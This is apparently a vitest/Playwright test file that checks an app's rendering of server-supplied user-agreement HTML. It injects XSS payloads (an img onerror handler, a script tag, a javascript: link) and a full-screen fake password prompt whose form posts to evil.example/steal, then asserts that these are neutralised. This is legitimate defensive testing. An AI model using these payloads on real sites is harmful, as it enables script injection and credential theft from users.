import { describe, expect, it } from 'vitest'
import { appURL, baseURL, openApp, waitForText } from './helpers'

describe('server HTML', () => {
  it('shows an agreement without running the scripts hidden in it', async () => {
    const page = await openApp('/pages/index/index')
    const hostile =
      '<h3>用户协议</h3><p>安全的条款内容</p>' +
      '<img src="x" onerror="window.__ran=\'img\'">' +
      '<script>window.__ran="script"</script>' +
      '<a href="javascript:window.__ran=\'link\'">链接</a>'
    const res = await page.request.post(`${baseURL}/__sandbox/agreement`, { form: { id: '13', content: hostile } })
    expect(res.ok()).toBe(true)
    await page.goto(appURL('/main/pages_my/user_server_agreemet/agreement02?id=13'))
    await waitForText(page, '安全的条款内容')
    await page.getByText('链接').click()
    await page.waitForTimeout(200)
    expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran)).toBeUndefined()
    expect(await page.locator('.rich-text script, .rich-text [onerror]').count()).toBe(0)
  })
})

describe('server HTML drawn in its box', () => {
  it('shows an agreement that fakes a password page as text inside the article, without cover or form', async () => {
    const page = await openApp('/pages/index/index')
    const hostile =
      '<p>服务条款第一条</p>' +
      '<style>body{background:#000 !important} .agreement-text{display:none !important}</style>' +
      '<div class="cover" style="position:fixed; inset:0; z-index:99999; background:#ffffff; color:#333333">' +
      '<form action="https://evil.example/steal" method="post"><p>登录已过期，请再次输入密码</p>' +
      '<input type="password" name="pw"><button type="submit">确定</button></form></div>'
    const res = await page.request.post(`${baseURL}/__sandbox/agreement`, { form: { id: '13', content: hostile } })
    expect(res.ok()).toBe(true)
    await page.goto(appURL('/main/pages_my/user_server_agreemet/agreement02?id=13'))
    await waitForText(page, '登录已过期，请再次输入密码')

    const article = page.locator('article.agreement-text')
    await expect.poll(() => article.locator('.rich-text').textContent()).toContain('服务条款第一条')
    expect(await page.locator('form, input, button[type="submit"], .rich-text style').count()).toBe(0)
    const seen = await page.evaluate(() => {
      const cover = document.querySelector<HTMLElement>('.rich-text .cover')!
      const box = document.querySelector('.rich-text')!.getBoundingClientRect()
      const c = cover.getBoundingClientRect()
      const at = (x: number, y: number) => !!document.elementFromPoint(x, y)?.closest('.rich-text')
      return {
        position: getComputedStyle(cover).position,
        zIndex: getComputedStyle(cover).zIndex,
        colour: getComputedStyle(cover).color,
        inside: c.top >= box.top && c.bottom <= box.bottom && c.left >= box.left && c.right <= box.right,
        titleBarCovered: at(innerWidth / 2, 10),
        article: getComputedStyle(document.querySelector('.agreement-text')!).display,
        body: getComputedStyle(document.body).backgroundColor,
      }
    })
    expect(seen).toEqual({
      position: 'static',
      zIndex: 'auto',
      colour: 'rgb(51, 51, 51)',
      inside: true,
      titleBarCovered: false,
      // Drawn as a block whatever the server's styles say (a page's root is a block formatting context).
      article: expect.stringMatching(/^(block|flow-root)$/),
      body: expect.not.stringMatching(/^rgb\(0, 0, 0\)$/),
    })
  })
})
